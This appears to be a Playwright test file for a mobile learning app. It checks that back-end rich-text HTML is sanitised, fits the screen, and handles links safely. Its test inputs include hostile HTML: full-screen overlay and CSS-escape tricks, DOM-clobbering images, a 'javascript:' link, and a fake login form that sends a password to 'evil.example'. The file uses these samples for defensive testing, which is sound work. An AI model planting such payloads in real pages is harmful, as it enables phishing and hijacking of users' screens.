// Back-end HTML in a real browser: the sanitiser, the fitting to the screen and the link roads.
import { test, expect, UA, type Page } from './fixtures'
import { dropChannelsAfterEach } from './helpers'
import { PORTAL_IDS } from '../standin/areas/portal'
import { DEMO_IDS } from '../standin/areas/study'

dropChannelsAfterEach()

const MALL = '/api/dorva-mall'
const PORTAL = '/api/dorva-stu/portalCourseOperation'

const OVERLAY =
  '<div id="x" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgb(255, 0, 0);color:rgb(0, 128, 0)">遮罩</div>'

const HOSTILE = [
  OVERLAY,
  '<style>.dorva-header{display:none}</style>',
  '<form action="https://evil.example/steal"><input name="password"><button>提交</button></form>',
  '<p style="text-align:center"><em>强调</em><span style="position:absolute;top:0;z-index:5">浮层</span></p>',
  '<div style="--lift:fixed;position:var(--lift);top:0;left:0;width:100vw;height:60px;background:rgb(0, 0, 255)">变量浮层</div>',
  '<div style="margin-top:-2000px;height:2000px;background:rgb(0, 0, 255)">上移</div>',
  '<div style="position:fixed !important;top:0;left:0;width:100vw;height:100vh;z-index:2147483647 !important">重要覆盖</div>',
  '<div style="po\\73 ition:fixed;top:0;left:0;width:100vw;height:100vh">转义覆盖</div>',
  '<div style="position:relative;transform:translateY(-3000px);height:3000px;background:rgb(0, 0, 255)">变换位移</div>',
  '<img name="cookie" src="/media/covers/cover-1.jpg"><img name="y" src="/media/covers/cover-2.jpg">',
].join('')

/** Replaces the HTML field of one back-end answer with `html`, keeping the rest of the answer. */
async function feedHtml(page: Page, pattern: string, patch: (data: Record<string, unknown>, html: string) => void, html: string) {
  await page.route(pattern, async (route) => {
    const answer = await route.fetch()
    const envelope = (await answer.json()) as { data: Record<string, unknown> }
    patch(envelope.data, html)
    await route.fulfill({ response: answer, json: envelope })
  })
}

const setField = (field: string) => (data: Record<string, unknown>, html: string) => {
  data[field] = html
}

/** Every screen that shows back-end HTML: its route, its answer, where the HTML goes, whether it needs a learner. */
const SCREENS: { name: string; route: string; api: string; patch: (data: Record<string, unknown>, html: string) => void; signedIn?: boolean }[] = [
  { name: 'the article', route: `/informationDetail?id=${PORTAL_IDS.richArticle}`, api: `**${MALL}/portal/trainDetail/*`, patch: setField('content') },
  { name: 'the live class', route: `/liveDetail?id=${PORTAL_IDS.notStartedLive}`, api: `**${MALL}/portal/live/*`, patch: setField('desc') },
  { name: 'the course', route: `/courseDetail?id=${DEMO_IDS.freeVideoCourse}&type=course`, api: `**${PORTAL}/introduce/*`, patch: setField('description') },
  { name: 'the subject', route: `/specialDetail?id=${DEMO_IDS.pricedTrialSubject}&type=special`, api: `**${PORTAL}/subjectDetail/*`, patch: setField('desc') },
  { name: 'the tenant introduction', route: '/myAbout', api: `**${MALL}/portal/briefIntroduction/findOne`, patch: setField('introduce') },
  { name: 'the message', route: '/newsDetail?id=101&type=NOTICE', api: `**${MALL}/message/getMessageDetail/*`, patch: setField('content'), signedIn: true },
  {
    name: 'the VIP card',
    route: '/vipBuy',
    api: '**/api/dorva-market/vip/customer/customize/page*',
    patch: (data, html) => {
      for (const card of data['list'] as Record<string, unknown>[]) card['introduce'] = html
    },
    signedIn: true,
  },
]

for (const screen of SCREENS) {
  test(`${screen.name}: the text keeps its formatting and can neither cover the app nor shadow its globals`, async ({ page, open, signIn }) => {
    if (screen.signedIn) await signIn()
    await feedHtml(page, screen.api, screen.patch, HOSTILE)
    await open(screen.route)
    const text = page.locator('.rich-text').first()
    await expect(text.getByText('遮罩')).toBeVisible({ timeout: 10_000 })

    // the title bar is still on top and its back control still takes the tap
    const back = page.locator('.dorva-header__back').first()
    await expect(back).toBeVisible()
    const box = (await back.boundingBox())!
    const onTop = await page.evaluate(({ x, y }) => Boolean(document.elementFromPoint(x, y)?.closest('.dorva-header')), { x: box.x + box.width / 2, y: box.y + box.height / 2 })
    expect(onTop).toBe(true)

    // and nothing of the text shows above the text's own box
    const above = await text.evaluate((el) => {
      window.scrollTo(0, 0)
      const top = el.getBoundingClientRect().top
      const header = document.querySelector('.dorva-header')!.getBoundingClientRect().bottom
      return { room: top - header, covered: Boolean(document.elementFromPoint(window.innerWidth / 2, top - 2)?.closest('.rich-text')) }
    })
    expect(above.room).toBeGreaterThan(2)
    expect(above.covered).toBe(false)

    const overlay = text.getByText('遮罩')
    await expect(overlay).toHaveCSS('position', 'static')
    await expect(overlay).toHaveCSS('z-index', 'auto')
    await expect(overlay).toHaveCSS('background-color', 'rgb(255, 0, 0)')
    await expect(overlay).toHaveCSS('color', 'rgb(0, 128, 0)')
    await expect(text.getByText('浮层', { exact: true })).toHaveCSS('position', 'static')
    await expect(text.getByText('变量浮层')).toHaveCSS('position', 'static')
    await expect(text.getByText('重要覆盖')).toHaveCSS('position', 'static')
    await expect(text.getByText('重要覆盖')).toHaveCSS('z-index', 'auto')
    await expect(text.getByText('转义覆盖')).toHaveCSS('position', 'static')
    await expect(text.locator('p')).toHaveCSS('text-align', 'center')
    await expect(text.locator('em')).toHaveText('强调')

    // no style sheet, no form controls
    await expect(page.locator('.dorva-header').first()).toBeVisible()
    await expect(text.locator('style, form, input, button')).toHaveCount(0)

    const globals = await page.evaluate(() => {
      const w = window as unknown as Record<string, unknown>
      return { x: w['x'] === undefined, y: w['y'] === undefined, byId: document.getElementById('x') === null, cookie: typeof document.cookie === 'string' }
    })
    expect(globals).toEqual({ x: true, y: true, byId: true, cookie: true })
  })
}

const LINKS = [
  '<p><a id="bad" href="javascript:window.__hit=1">坏链接</a></p>',
  '<p><a href="https://www.example.org/page?a=1" target="_top">外链</a></p>',
  `<p><a href="#/liveDetail?id=${PORTAL_IDS.notStartedLive}">站内直播</a></p>`,
  `<p><a href="/courseDetail?id=${DEMO_IDS.freeVideoCourse}&type=course">站内课程</a></p>`,
].join('')

/** Records the windows the page opens instead of opening them. */
async function recordWindows(page: Page) {
  await page.addInitScript(() => {
    const w = window as unknown as { __windows: unknown[][] }
    w.__windows = []
    window.open = (...args: unknown[]) => {
      w.__windows.push(args)
      return null
    }
  })
}

const openedWindows = (page: Page) => page.evaluate(() => (window as unknown as { __windows: unknown[][] }).__windows)

async function openArticleWithLinks(page: Page, open: (route: string) => Promise<void>) {
  await feedHtml(page, `**${MALL}/portal/trainDetail/*`, setField('content'), LINKS)
  await open(`/informationDetail?id=${PORTAL_IDS.richArticle}`)
  await expect(page.getByText('坏链接')).toBeVisible()
}

test.describe('in WeChat', () => {
  test.use({ userAgent: UA.wechatAndroid })

  test('a script link does nothing; an outside link opens a new window; the page itself stays', async ({ page, open }) => {
    await recordWindows(page)
    await openArticleWithLinks(page, open)
    const before = page.url()
    await expect(page.getByText('坏链接')).not.toHaveAttribute('href', /javascript/i)
    await page.getByText('坏链接').click()
    await page.getByText('外链').click()
    await expect.poll(() => openedWindows(page)).toEqual([['https://www.example.org/page?a=1', '_blank', 'noopener']])
    expect(page.url()).toBe(before)
    expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
    await expect(page.getByText('外链')).not.toHaveAttribute('target', /.*/)
  })

  test('a middle click on a link takes the same road: one window through it, no page of the browser\'s own', async ({ page, context, open }) => {
    await recordWindows(page)
    await openArticleWithLinks(page, open)
    const before = page.url()
    const pages: string[] = []
    context.on('page', (opened) => pages.push(opened.url()))
    await page.getByText('外链').click({ button: 'middle' })
    await expect.poll(() => openedWindows(page)).toEqual([['https://www.example.org/page?a=1', '_blank', 'noopener']])
    await page.getByText('站内直播').click({ button: 'middle' })
    await expect(page).toHaveURL(/#\/liveDetail\?id=live-301$/)
    await page.waitForTimeout(300)
    expect(pages).toEqual([])
    await page.goBack()
    expect(page.url()).toBe(before)
  })
})

test('in a plain browser an outside link opens nothing and leaves the page where it is', async ({ page, open }) => {
  await recordWindows(page)
  await openArticleWithLinks(page, open)
  const before = page.url()
  await page.getByText('外链').click()
  await page.waitForTimeout(300)
  expect(await openedWindows(page)).toEqual([])
  expect(page.url()).toBe(before)
})

const IN_APP_LINKS = [
  ['站内直播', /#\/liveDetail\?id=live-301$/, '直播介绍'],
  ['站内课程', new RegExp(`#/courseDetail\\?id=${DEMO_IDS.freeVideoCourse}&type=course$`), '简介'],
] as const

for (const [name, url, shown] of IN_APP_LINKS) {
  test(`the in-app link "${name}" opens its screen in the app`, async ({ page, open }) => {
    await openArticleWithLinks(page, open)
    const origin = new URL(page.url()).origin
    await page.getByText(name).click()
    await expect(page).toHaveURL(url)
    expect(new URL(page.url()).origin).toBe(origin)
    await expect(page.getByText(shown).first()).toBeVisible()
    // the way back is the article
    await page.goBack()
    await expect(page).toHaveURL(/#\/informationDetail\?id=/)
  })
}

test('wide pictures and tables fit the screen; a wide table scrolls sideways', async ({ page, open }) => {
  const html =
    '<p><img src="/media/covers/cover-1.jpg" width="2000" height="1000"></p>' +
    '<p><img src="/media/covers/cover-2.jpg" style="width:2000px;height:300px"></p>' +
    '<table><tr>' + Array.from({ length: 12 }, (_, i) => `<td style="min-width:120px">列${i}</td>`).join('') + '</tr></table>'
  await feedHtml(page, `**${MALL}/portal/trainDetail/*`, setField('content'), html)
  await open(`/informationDetail?id=${PORTAL_IDS.richArticle}`)
  const text = page.locator('.rich-text')
  await expect(text.locator('td').first()).toBeVisible()
  const viewport = page.viewportSize()!
  // by attributes or by its style attribute: its own proportions, not the height it was given
  for (const img of await text.locator('img').all()) {
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth > 0)).toBe(true)
    const picture = (await img.boundingBox())!
    expect(picture.x + picture.width).toBeLessThanOrEqual(viewport.width)
    const ratio = await img.evaluate((el: HTMLImageElement) => el.naturalHeight / el.naturalWidth)
    expect(picture.height).toBeCloseTo(picture.width * ratio, 0)
  }
  const table = text.locator('table')
  const tableBox = (await table.boundingBox())!
  expect(tableBox.x + tableBox.width).toBeLessThanOrEqual(viewport.width)
  const sizes = await table.evaluate((t) => ({ scroll: t.scrollWidth, client: t.clientWidth }))
  expect(sizes.scroll).toBeGreaterThan(sizes.client)
  expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(viewport.width)
})
